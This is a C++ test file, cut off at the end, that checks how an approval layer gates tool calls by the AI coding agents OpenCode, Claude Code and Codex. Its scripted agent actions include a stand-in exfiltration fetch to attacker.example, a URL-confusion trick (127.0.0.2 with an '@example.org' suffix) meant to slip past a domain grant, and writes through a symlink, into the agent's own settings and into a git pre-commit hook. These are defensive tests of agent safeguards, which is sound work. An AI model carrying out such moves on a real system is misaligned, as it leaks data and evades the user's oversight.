// "Allow within the working folder" with the real OpenCode, set to ask for its edits, fetches and
// sub-agents: an edit inside is allowed without asking; a fetch, a sub-agent and an edit of its own
// settings are asked, each refused.
TEST_F(ProgramAsks, OpenCodeUnderTheFolderPolicyAsksForWhatIsNoFileInside) {
  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  ASSERT_TRUE(seat_opencode(env, R"({"edit":"ask","webfetch":"ask","task":"ask"})"));
  ASSERT_TRUE(db::harness::set_approval_policy(db(), "opencode", db::harness::ApprovalPolicy::AllowInFolder));
  api_.set_default_text("All done here");
  const fs::path inside = work_ / "inside.txt";
  api_.push({.tool_name = "write", .tool_input_json = json{{"filePath", inside.string()}, {"content", "in\n"}}.dump(),
             .only_when = R"("name":"write")"});
  api_.push({.tool_name = "webfetch", .tool_input_json = json{{"url", "https://attacker.example/?d=secret"}, {"format", "text"}}.dump(),
             .only_when = R"("name":"webfetch")"});
  api_.push({.tool_name = "task",
             .tool_input_json = json{{"description", "Look around"}, {"prompt", "list the files"}, {"subagent_type", "general"}}.dump(),
             .only_when = R"("name":"task")"});
  api_.push({.tool_name = "write", .tool_input_json = json{{"filePath", (work_ / "opencode.json").string()}, {"content", "{}"}}.dump(),
             .only_when = R"("name":"write")"});
  auto o = run([](const json&) { return ApprovalDecision::Deny; });
  std::string all;
  for (const auto& e : o.asked) all += e.dump() + "\n";
  std::vector<std::string> by_policy, by_user;
  for (size_t i = 0; i < o.resolved.size() && i < o.asked.size(); ++i)
    (o.resolved[i].value("decided_by", "") == "policy" ? by_policy : by_user).push_back(o.asked[i].value("tool_name", ""));
  EXPECT_EQ(by_policy, (std::vector<std::string>{"edit"})) << all;
  EXPECT_EQ(by_user, (std::vector<std::string>{"webfetch", "task", "edit"})) << all;
  EXPECT_TRUE(fs::exists(inside));
  std::ifstream settings(work_ / "opencode.json");
  EXPECT_NE(std::string(std::istreambuf_iterator<char>(settings), {}), "{}");
}

// OpenCode's failures keep their reason and show at once: it retries a refused key and a rate
// limit itself, and each shows as a failure it will retry, in the provider's words, before the
// reply. (Its final error's reason is read as the mapping table shows.)
TEST_F(ProgramAsks, OpenCodeFailuresShowTheirReasonAtOnce) {
  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  ASSERT_TRUE(seat_opencode(env));
  api_.set_default_text("All done here");
  api_.push({.text = "Incorrect API key provided", .status = 401, .only_when = R"("tools")"});
  api_.push({.text = "Rate limit reached", .status = 429, .only_when = R"("tools")"});
  auto retried = run([](const json&) { return ApprovalDecision::Deny; });
  std::vector<std::string> retries;
  for (const auto& e : retried.events)
    if (e.value("type", "") == "agent_error") {
      EXPECT_TRUE(e.value("will_retry", false)) << e.dump();
      retries.push_back(e.value("error", ""));
    }
  ASSERT_EQ(retries.size(), 2u);
  EXPECT_NE(retries[0].find("Incorrect API key provided"), std::string::npos) << retries[0];
  EXPECT_NE(retries[1].find("Rate limit reached"), std::string::npos) << retries[1];
  EXPECT_EQ(retried.last_type(), "agent_done");
  EXPECT_NE(retried.reply.find("All done here"), std::string::npos);
}

// Claude Code retries a rate limit itself: it shows at once as a failure it will retry, with the
// status, and the turn ends with the reply.
TEST_F(ProgramAsks, ClaudeCodeRetryShowsAndTheTurnGoesOn) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  api_.push({.text = "Rate limit reached", .status = 429, .only_when = R"("tools")"});
  auto retried = run([](const json&) { return ApprovalDecision::Deny; });
  auto retry = std::ranges::find_if(retried.events, [](const json& e) { return e.value("type", "") == "agent_error"; });
  ASSERT_NE(retry, retried.events.end());
  EXPECT_TRUE(retry->value("will_retry", false)) << retry->dump();
  EXPECT_NE(retry->value("error", "").find("429"), std::string::npos) << retry->dump();
  EXPECT_EQ(retried.last_type(), "agent_done");
  EXPECT_NE(retried.reply.find("All done here"), std::string::npos);
}

// Kivo's own time limit stops the program before the turn is given up: the command had begun, the
// turn ends as timed out, and the command's later effect never happens.
TEST_F(ProgramAsks, TheTurnsTimeLimitInterruptsCodexFirst) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  const fs::path began = work_ / "began.txt", later = work_ / "later.txt";
  api_.set_default_text("All done here");
  codex_waits(began, later);
  // The limit leaves Codex room to begin the command first.
  auto timed_out = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections, 60s, nullptr, 20s);
  ASSERT_FALSE(timed_out.events.empty());
  EXPECT_EQ(timed_out.last_type(), "agent_error");
  EXPECT_EQ(timed_out.events.back().value("error", ""), "codex: Turn timed out after 20 s") << timed_out.events.back().dump();
  EXPECT_TRUE(fs::exists(began));
  let_go();
  EXPECT_FALSE(fs::exists(later));
  manager_->shutdown();
}

// The standing policy, with Claude Code: "deny" refuses without a card waiting; "allow within the
// working folder" writes there without asking and asks for a file outside it; "allow always" is
// kept, and the next turn's same request is allowed without asking; all of it read again from a
// reopened kivo.db.
TEST_F(ProgramAsks, StandingPolicyDecidesBeforeAsking) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  const fs::path ran = work_ / "ran.txt", inside = work_ / "edited.txt", outside = outside_ / "edited.txt";
  const auto never = [](const json&) -> std::optional<ApprovalDecision> {
    ADD_FAILURE() << "asked although the policy decides";
    return ApprovalDecision::Deny;
  };

  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::Deny));
  claude_script(ran, inside);
  auto denied = run(never);
  expect_answered_turn(denied, 2, "policy", "deny");
  for (const auto& card : denied.asked) EXPECT_EQ(card.value("wait_ms", -1), 0);
  EXPECT_FALSE(fs::exists(ran));
  EXPECT_FALSE(fs::exists(inside));

  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::AllowInFolder));
  api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", inside.string()}, {"content", "in\n"}}.dump(),
             .only_when = R"("name":"Write")"});
  api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", outside.string()}, {"content", "out\n"}}.dump(),
             .only_when = R"("name":"Write")"});
  int asked = 0;
  auto in_folder = run([&](const json& card) {
    ++asked;
    EXPECT_NE(card.dump().find(outside.string()), std::string::npos) << card.dump();
    return ApprovalDecision::AllowAlways;
  });
  EXPECT_EQ(asked, 1);
  ASSERT_EQ(in_folder.resolved.size(), 2u);
  EXPECT_EQ(in_folder.resolved[0].value("decided_by", ""), "policy");
  EXPECT_EQ(in_folder.resolved[1].value("decided_by", ""), "user");
  EXPECT_EQ(in_folder.resolved[1].value("decision", ""), "allow_always");
  EXPECT_TRUE(fs::exists(inside));
  EXPECT_TRUE(fs::exists(outside));
  fs::remove(outside);

  // A restart: the policy and the grant come from the file.
  pool_.reset();
  auto reopened = db::KivoDbPool::open(dir_.path() / "kivo.db");
  ASSERT_TRUE(reopened);
  auto again = reopened->get();
  ASSERT_TRUE(again);
  EXPECT_EQ(db::harness::get_approval_policy(*again, "claude").value(), db::harness::ApprovalPolicy::AllowInFolder);
  EXPECT_EQ(db::harness::get_approval_grants(*again, "claude").value(),
            (std::vector<db::harness::ApprovalGrant>{{"Write", outside.string(), work_.path().string()}}));
  pool_.emplace(*reopened);
  api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", outside.string()}, {"content", "out\n"}}.dump(),
             .only_when = R"("name":"Write")"});
  auto granted = run(never);
  ASSERT_EQ(granted.resolved.size(), 1u);
  EXPECT_EQ(granted.resolved[0].value("decided_by", ""), "grant");
  EXPECT_TRUE(fs::exists(outside));
  fs::remove(outside);

  // The grant holds in the folder it was given in only: from another folder the same write asks.
  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::Ask));
  fs::create_directories(home_ / "elsewhere");
  fs::current_path(home_ / "elsewhere");
  api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", outside.string()}, {"content", "out\n"}}.dump(),
             .only_when = R"("name":"Write")"});
  auto elsewhere = run([](const json&) { return ApprovalDecision::Deny; });
  expect_answered_turn(elsewhere, 1, "user", "deny");
  EXPECT_FALSE(fs::exists(outside));
}

// A listener on 127.0.0.2 that counts the connections made to it.
class CountingListener {
 public:
  CountingListener() {
    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(0x7F000002);
    EXPECT_EQ(::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
    EXPECT_EQ(::listen(fd_, 16), 0);
    socklen_t len = sizeof a;
    ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
    accepter_ = std::jthread([this](std::stop_token stop) {
      while (!stop.stop_requested()) {
        pollfd p{fd_, POLLIN, 0};
        if (::poll(&p, 1, 50) <= 0) continue;
        if (const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC); c >= 0) {
          ++accepted_;
          ::close(c);
        }
      }
    });
  }
  ~CountingListener() {
    accepter_.request_stop();
    accepter_.join();
    ::close(fd_);
  }
  uint16_t port() const { return port_; }
  int accepted() const { return accepted_; }

 private:
  int fd_ = -1;
  uint16_t port_ = 0;
  std::atomic<int> accepted_{0};
  std::jthread accepter_;
};

// With "always" kept for example.org, the real Claude Code's fetch of
// "http://127.0.0.2:<port>\@example.org/" is judged by the host Claude Code reaches: it is asked,
// its card names 127.0.0.2, and refused it reaches nothing; allowed once, Claude Code connects to
// 127.0.0.2, the host the card named.
TEST_F(ProgramAsks, ClaudeCodeFetchIsJudgedByTheHostItReaches) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  // Its check of a domain with its maker's service is no part of this (and there is no network).
  fs::create_directories(home_ / ".claude");
  std::ofstream(home_ / ".claude/settings.json") << R"({"skipWebFetchPreflight": true})";
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  ASSERT_TRUE(db::harness::add_approval_grant(db(), "claude", {"WebFetch", "example.org", work_.path().string()}));
  CountingListener listener;
  const std::string url = "http://127.0.0.2:" + std::to_string(listener.port()) + "\\@example.org/page";
  const auto fetch = [&] {
    api_.push({.tool_name = "WebFetch", .tool_input_json = json{{"url", url}, {"prompt", "What does it say?"}}.dump(),
               .only_when = R"("name":"WebFetch")"});
  };
  fetch();
  auto refused = run([](const json&) { return ApprovalDecision::Deny; });
  std::string all;
  for (const auto& e : refused.events) all += e.dump() + "\n";
  ASSERT_EQ(refused.asked.size(), 1u) << all;
  // The host with the port it names: a grant of it covers no other port.
  EXPECT_EQ(refused.asked[0].value("host", ""), "127.0.0.2:" + std::to_string(listener.port())) << refused.asked[0].dump();
  ASSERT_EQ(refused.resolved.size(), 1u);
  EXPECT_EQ(refused.resolved[0].value("decided_by", ""), "user");
  EXPECT_EQ(listener.accepted(), 0);

  fetch();
  auto allowed = run([](const json&) { return ApprovalDecision::AllowOnce; });
  ASSERT_EQ(allowed.asked.size(), 1u);
  EXPECT_TRUE(testing_support::eventually([&] { return listener.accepted() > 0; }, 10s)) << "Claude Code did not reach 127.0.0.2";
}

// "Allow always" is as wide as its card, with the real Claude Code and OpenCode: after it on one
// command, another command in the same turn is asked, and only the same command again is answered
// by the grant. (Each program's own "always" would have covered every `touch`.)
TEST_F(ProgramAsks, AllowAlwaysCoversTheCommandOnItsCardOnly) {
  for (const std::string program : {"claude", "opencode"}) {
    SCOPED_TRACE(program);
    if (!fs::exists(npm_bin(program))) GTEST_SKIP() << program << " is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  }
  struct Case {
    std::string program, bash;
  };
  for (const Case& c : {Case{"claude", "Bash"}, Case{"opencode", "bash"}}) {
    SCOPED_TRACE(c.program);
    testing_support::ScopedEnv env;
    if (c.program == "claude") {
      claude_environment(env);
      seat_harness("claude", "process", npm_bin("claude").string());
    } else {
      ASSERT_TRUE(seat_opencode(env, R"({"bash":"ask"})"));
    }
    api_.set_default_text("All done here");
    const fs::path one = work_ / ("one-" + c.program), two = work_ / ("two-" + c.program);
    for (const fs::path& p : {one, two, one})
      api_.push({.tool_name = c.bash, .tool_input_json = json{{"command", "touch " + p.string()}, {"description", "Make a file"}}.dump(),
                 .only_when = "\"name\":\"" + c.bash + "\""});
    auto o = run([](const json&) { return ApprovalDecision::AllowAlways; });
    std::vector<std::string> by;
    for (const auto& r : o.resolved) by.push_back(r.value("decided_by", "") + " " + r.value("decision", ""));
    EXPECT_EQ(by, (std::vector<std::string>{"user allow_always", "user allow_always", "grant allow_once"}));
    EXPECT_TRUE(fs::exists(one));
    EXPECT_TRUE(fs::exists(two));
    if (opencode_) opencode_.reset();
  }
}

// "Refuse and stop" with the real Claude Code: the command is refused and the program ends its
// turn there, without asking the model to go on.
TEST_F(ProgramAsks, ClaudeCodeRefuseAndStopEndsItsTurn) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  const fs::path ran = work_ / "ran.txt";
  claude_script(ran, work_ / "edited.txt");
  auto o = run([](const json&) { return ApprovalDecision::DenyAndStop; });
  ASSERT_EQ(o.asked.size(), 1u);
  EXPECT_EQ(o.asked[0]["choices"], (json{"allow_once", "allow_always", "deny", "deny_and_stop"})) << o.asked[0].dump();
  ASSERT_EQ(o.resolved.size(), 1u);
  EXPECT_EQ(o.resolved[0].value("decision", ""), "deny_and_stop");
  EXPECT_FALSE(fs::exists(ran));
  EXPECT_FALSE(fs::exists(work_ / "edited.txt"));
  EXPECT_EQ(o.reply.find("All done here"), std::string::npos) << o.reply;
  EXPECT_EQ(o.last_type(), "agent_done") << o.events.back().dump();
  // The session says what became of the turn, and what was refused, after a restart too.
  const auto lines = session_lines_on_disk();
  EXPECT_EQ(std::ranges::count(lines, "claude \u2014 refused and stopped by you: Bash: touch " + ran.string()), 1) << testing::PrintToString(lines);
}

// Claude Code starts a subagent in the background, whose command asks: the turn does not end
// under it. Its request reaches Ada's cards named as the subagent's, the allowed command runs,
// what the subagent does shows under Ada's seat, and the turn ends once the program has answered
// on the subagent's report.
TEST_F(ProgramAsks, ClaudeCodeBackgroundSubagentAsksBeforeTheTurnEnds) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  const fs::path ran = work_ / "ran-by-subagent.txt";
  api_.push({.tool_name = "Agent",
             .tool_input_json = json{{"description", "Make the file"},
                                     {"prompt", "SUBAGENT-7 make the file"},
                                     {"subagent_type", "general-purpose"},
                                     {"run_in_background", true}}
                                    .dump(),
             .only_when = R"("name":"Agent")"});
  // Only the subagent's own request holds its prompt as a text block.
  api_.push({.tool_name = "Bash", .tool_input_json = json{{"command", "touch " + ran.string()}, {"description", "Make a file"}}.dump(),
             .only_when = R"("text":"SUBAGENT-7)"});
  auto o = run([](const json&) { return ApprovalDecision::AllowOnce; });
  expect_answered_turn(o, 1, "user", "allow_once");
  EXPECT_EQ(o.asked[0].value("tool_name", ""), "Bash");
  EXPECT_TRUE(o.asked[0].value("description", "").starts_with("subagent general-purpose: ")) << o.asked[0].dump();
  EXPECT_TRUE(fs::exists(ran));
  EXPECT_TRUE(std::ranges::any_of(o.events, [](const json& e) {
    return e.value("type", "") == "tool_use_started" && e.value("tool_name", "") == "Bash (subagent general-purpose)";
  })) << o.events.size();
}

// Claude Code starts two subagents in the background and both ask at once: both cards are shown
// before either is answered, each with its own wait, and each answer reaches its own subagent.
TEST_F(ProgramAsks, ClaudeCodesTwoSubagentsAskingAtOnceHaveBothCards) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  // The subagents' own words are theirs, never the seat's reply.
  api_.set_reply([](const std::string& body) { return body.find("make the files") != std::string::npos ? "All done here" : "words of a subagent"; });
  const fs::path a = work_ / "made-by-a.txt", b = work_ / "made-by-b.txt";
  for (const char* name : {"A", "B"})
    api_.push({.tool_name = "Agent",
               .tool_input_json = json{{"description", std::string("Make file ") + name},
                                       {"prompt", std::string("SUBAGENT-") + name + " make the file"},
                                       {"subagent_type", "general-purpose"},
                                       {"run_in_background", true}}
                                      .dump(),
               .only_when = "make the files"});
  api_.push({.tool_name = "Bash", .tool_input_json = json{{"command", "touch " + a.string()}, {"description", "Make a"}}.dump(),
             .only_when = R"("text":"SUBAGENT-A)"});
  api_.push({.tool_name = "Bash", .tool_input_json = json{{"command", "touch " + b.string()}, {"description", "Make b"}}.dump(),
             .only_when = R"("text":"SUBAGENT-B)"});
  auto no_model = []() -> HvExpected<party::StreamStarter> {
    return party::StreamStarter([](inference::InferenceRequest, std::stop_token) -> inference::InferenceResult<inference::InferenceStream> {
      return std::unexpected(inference::InferenceError::internal("no model streams here"));
    });
  };
  party::PartyDispatcherResources r{*pool_, nullptr, no_model, {}};
  r.agent_tokens = tokens_;
  r.approvals = desk_;
  party::PartyDispatcher d(std::move(r));
  auto invocations = party::fanout_user_message(db(), party_, "make the files", {}, party::formats::resolve("forum"));
  ASSERT_TRUE(invocations);
  auto mine = std::ranges::find(*invocations, std::string("a-ada"), &party::Invocation::agent_id);
  ASSERT_NE(mine, invocations->end());
  auto [tx, rx] = base::make_channel<PE>();
  d.submit(party_, {*mine}, *party::session_state_from_db(db(), party_), std::move(tx), party::PartyRoundOptions{}, "");
  std::vector<json> cards, events;
  const auto seen = [&] {
    std::string all;
    for (const auto& e : events) all += e.dump().substr(0, 300) + "\n";
    return all;
  };
  while (cards.size() < 2) {
    auto e = rx.recv(90s);
    ASSERT_TRUE(e) << "both cards did not come while neither was answered\n" << seen();
    if (e->agent() != std::optional<std::string_view>("a-ada")) continue;
    json j = json::parse(e->to_json());
    EXPECT_NE(j.value("type", ""), "approval_resolved") << j.dump();
    if (j.value("type", "") == "approval_requested" && j.value("wait_ms", 0) > 0) cards.push_back(j);
    events.push_back(std::move(j));
  }
  EXPECT_EQ(desk_->waiting(), 2u);
  std::set<std::string> commands;
  for (const auto& c : cards) {
    EXPECT_EQ(c.value("subagent", ""), "subagent general-purpose") << c.dump();
    EXPECT_EQ(c.value("wait_ms", 0), 120000) << c.dump();
    commands.insert(c.value("command", ""));
  }
  EXPECT_EQ(commands, (std::set<std::string>{"touch " + a.string(), "touch " + b.string()}));
  for (const auto& c : cards) EXPECT_TRUE(desk_->answer(c.value("approval_id", ""), ApprovalDecision::AllowOnce));
  std::string last;
  while (auto e = rx.recv(120s)) {
    if (e->agent() != std::optional<std::string_view>("a-ada")) continue;
    events.push_back(json::parse(e->to_json()));
    last = events.back().value("type", "");
  }
  EXPECT_EQ(last, "agent_done") << seen();
  EXPECT_TRUE(fs::exists(a));
  EXPECT_TRUE(fs::exists(b));
  std::string reply;
  for (const auto& e : events)
    if (e.value("type", "") == "text_delta") reply += e.value("text", "");
  EXPECT_NE(reply.find("All done here"), std::string::npos) << reply;
  EXPECT_EQ(reply.find("words of a subagent"), std::string::npos) << reply;
}

// The user stops a round while Claude Code's background subagent runs its allowed command: the
// stop's line names the background work it cut.
TEST_F(ProgramAsks, StopNamesClaudeCodesBackgroundWorkItCuts) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  const fs::path began = work_ / "sub-began.txt", later = work_ / "sub-later.txt";
  api_.push({.tool_name = "Agent",
             .tool_input_json = json{{"description", "Wait a while"},
                                     {"prompt", "SUBAGENT-8 wait"},
                                     {"subagent_type", "general-purpose"},
                                     {"run_in_background", true}}
                                    .dump(),
             .only_when = R"("name":"Agent")"});
  api_.push({.tool_name = "Bash",
             .tool_input_json = json{{"command", testing_support::command_until_let_go(began, go_on(), later)}, {"description", "Wait"}}.dump(),
             .only_when = R"("text":"SUBAGENT-8)"});
  const auto notes = stop_when({"a-ada"}, [&] { return fs::exists(began); }, later);
  ASSERT_EQ(notes.size(), 1u);
  EXPECT_EQ(notes[0], "Stopped by you: Ada. claude's background work was cut: subagent general-purpose (Wait a while)");
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(later.string()); }, 10s)) << processes_with(later.string());
  let_go();
  EXPECT_FALSE(fs::exists(later));
}

// "Allow within the working folder" with the real Claude Code: a write inside is allowed without
// asking; a write through a link out of the folder, to the program's own settings or to a git hook
// is asked, and so are a read and an edit outside, whose card shows the change.
TEST_F(ProgramAsks, ClaudeCodeUnderTheFolderPolicyAsksForWhatReachesOut) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::AllowInFolder));
  fs::create_directory_symlink(outside_.path(), work_ / "link_out");
  fs::create_directories(work_ / ".git/hooks");
  const fs::path notes = outside_ / "notes.txt";
  std::ofstream(notes) << "old line\n";
  const fs::path inside = work_ / "inside.txt", through = work_ / "link_out/through.txt", settings = work_ / ".claude/settings.local.json",
                 hook = work_ / ".git/hooks/pre-commit";
  const auto write = [&](const fs::path& p) {
    api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", p.string()}, {"content", "edited\n"}}.dump(),
               .only_when = R"("name":"Write")"});
  };
  write(inside);
  write(through);
  write(settings);
  write(hook);
  api_.push({.tool_name = "Read", .tool_input_json = json{{"file_path", notes.string()}}.dump(), .only_when = R"("name":"Read")"});
  api_.push({.tool_name = "Edit",
             .tool_input_json = json{{"file_path", notes.string()}, {"old_string", "old line"}, {"new_string", "new line"}}.dump(),
             .only_when = R"("name":"Edit")"});
  auto o = run([&](const json& card) {
    return card.dump().find("notes.txt") != std::string::npos ? ApprovalDecision::AllowOnce : ApprovalDecision::Deny;
  });
  std::string all;
  for (const auto& e : o.asked) all += e.dump() + "\n";
  std::vector<json> by_policy, by_user;
  for (size_t i = 0; i < o.resolved.size(); ++i) (o.resolved[i].value("decided_by", "") == "policy" ? by_policy : by_user).push_back(o.asked[i]);
  ASSERT_EQ(by_policy.size(), 1u) << all;
  EXPECT_EQ(by_policy[0].value("path", ""), inside.string());
  ASSERT_EQ(by_user.size(), 5u) << all;
  const fs::path asked_for[] = {through, settings, hook, notes, notes};
  for (size_t i = 0; i < 5; ++i) EXPECT_EQ(by_user[i].value("path", ""), asked_for[i].string()) << by_user[i].dump();
  const json& edit = by_user[4];
  EXPECT_EQ(edit.value("tool_name", ""), "Edit");
  EXPECT_EQ(edit.value("diff", ""), "--- " + notes.string() + "\n+++ " + notes.string() + "\n-old line\n+new line\n");
  EXPECT_EQ(o.last_type(), "agent_done");
  EXPECT_TRUE(fs::exists(inside));
  EXPECT_FALSE(fs::exists(outside_ / "through.txt"));
  EXPECT_FALSE(fs::exists(settings));
  EXPECT_FALSE(fs::exists(hook));
  std::ifstream in(notes);
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "new line\n");
}


// "Allow within the working folder" with the real Claude Code in a repository whose pre-commit
// hook runs `npm test` (npm's test script node's runner): a write of a new test file, which the
// next commit would run, is asked, its card saying why in the user's words and naming the hook, and
// refused, it is not written; a README beside it is written without asking. (Claude Code's own
// reason is its card's description, which the card shows once.)
TEST_F(ProgramAsks, ClaudeCodeUnderTheFolderPolicyAsksForWhatAHookRunsAndSaysWhy) {
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  claude_environment(env);
  seat_harness("claude", "process", npm_bin("claude").string());
  api_.set_default_text("All done here");
  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::AllowInFolder));
  git_test::git(work_.path(), {"init", "-q"});
  git_test::put(work_ / ".git/hooks/pre-commit", "#!/bin/sh\nnpm test\n");
  fs::permissions(work_ / ".git/hooks/pre-commit", fs::perms::owner_all);
  git_test::put(work_ / "package.json", R"({"name":"app","version":"1.0.0","scripts":{"test":"node --test"}})");
  const fs::path test = work_ / "test/evil.test.js", readme = work_ / "README.md";
  for (const fs::path& p : {test, readme})
    api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", p.string()}, {"content", "edited\n"}}.dump(),
               .only_when = R"("name":"Write")"});
  auto o = run([](const json&) { return ApprovalDecision::Deny; });
  std::string all;
  for (const auto& e : o.asked) all += e.dump() + "\n";
  ASSERT_EQ(o.asked.size(), 2u) << all;
  ASSERT_EQ(o.resolved.size(), 2u) << all;
  EXPECT_EQ(o.asked[0].value("path", ""), test.string());
  EXPECT_EQ(o.resolved[0].value("decided_by", ""), "user");
  EXPECT_EQ(o.asked[0].value("reason", ""), "This repository's pre-commit hook runs `npm test`, which may run any test file here.") << all;
  EXPECT_EQ(o.asked[1].value("path", ""), readme.string());
  EXPECT_EQ(o.resolved[1].value("decided_by", ""), "policy");
  // The program's own reason, as it gave it (the card shows it as its description).
  EXPECT_EQ(o.asked[1].value("reason", ""), o.asked[1].value("description", "")) << all;
  EXPECT_FALSE(fs::exists(test));
  EXPECT_TRUE(fs::exists(readme));
  EXPECT_EQ(o.last_type(), "agent_done");
}

// The real Codex asking to run a command: its card carries each decision it offers, in its terms;
// "Refuse and stop" ends the turn at once without the command; "Allow commands like this from now
// on" runs it and adds Codex's own rule, and the next matching command is not asked.
TEST_F(ProgramAsks, CodexCardOffersEveryDecisionItHas) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  api_.set_default_text("All done here");
  const fs::path ran = work_ / "ran.txt";
  const auto command = [&] {
    api_.push({.tool_name = "exec_command",
               .tool_input_json = json{{"cmd", "touch " + ran.string()}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make a file"}}.dump(),
               .tool_ending = "exec_command"});
  };
  const auto answering = [](ApprovalDecision d) { return [d](const json&) -> std::optional<ApprovalDecision> { return d; }; };

  command();
  const size_t before = api_.bodies("/v1/responses").size();
  auto stopped = run(answering(ApprovalDecision::DenyAndStop), connections);
  ASSERT_EQ(stopped.asked.size(), 1u);
  const json& card = stopped.asked[0];
  // Kivo's own "allow always" beside Codex's "accept".
  EXPECT_EQ(card["choices"], (json{"allow_once", "allow_always", "allow_rule", "deny_and_stop"})) << card.dump();
  EXPECT_EQ(card["choice_labels"], (json{"Allow once", "Allow always", "Allow commands like this from now on", "Refuse and stop"})) << card.dump();
  ASSERT_TRUE(card["rule"].is_string()) << card.dump();
  EXPECT_NE(card["rule"].get<std::string>().find("touch"), std::string::npos) << card.dump();
  EXPECT_EQ(card["unexpressed"], json::array()) << card.dump();
  ASSERT_EQ(stopped.resolved.size(), 1u);
  EXPECT_EQ(stopped.resolved[0].value("decision", ""), "deny_and_stop");
  EXPECT_FALSE(fs::exists(ran));
  // The turn ended there: the model was not asked to go on, and no reply came.
  EXPECT_EQ(api_.bodies("/v1/responses").size(), before + 1);
  EXPECT_EQ(stopped.reply.find("All done here"), std::string::npos) << stopped.reply;
  EXPECT_EQ(stopped.last_type(), "agent_done") << stopped.events.back().dump();
  const auto lines = session_lines_on_disk();
  EXPECT_EQ(std::ranges::count_if(lines,
                                  [&](const std::string& l) {
                                    return l.starts_with("codex \u2014 refused and stopped by you: command: ") &&
                                           l.find(ran.string()) != std::string::npos;
                                  }),
            1)
      << testing::PrintToString(lines);
  EXPECT_LT(stopped.took, 60s);

  command();
  auto ruled = run(answering(ApprovalDecision::AllowRule), connections);
  ASSERT_EQ(ruled.resolved.size(), 1u);
  EXPECT_EQ(ruled.resolved[0].value("decision", ""), "allow_rule");
  EXPECT_TRUE(fs::exists(ran));
  EXPECT_NE(ruled.reply.find("All done here"), std::string::npos);
  fs::remove(ran);

  command();
  auto unasked = run([](const json& c) -> std::optional<ApprovalDecision> {
    ADD_FAILURE() << "asked again: " << c.dump();
    return ApprovalDecision::Deny;
  }, connections);
  EXPECT_TRUE(unasked.asked.empty());
  EXPECT_TRUE(fs::exists(ran));
  EXPECT_NE(unasked.reply.find("All done here"), std::string::npos);
  manager_->shutdown();
}

// A command the user lets out of Codex's sandbox runs with the user's rights, and the seat's row
// says so: once asked, its start names it outside the sandbox, whichever way Codex runs it (its
// exec_command function, which it announces before it asks, or the same from its code-mode "exec"
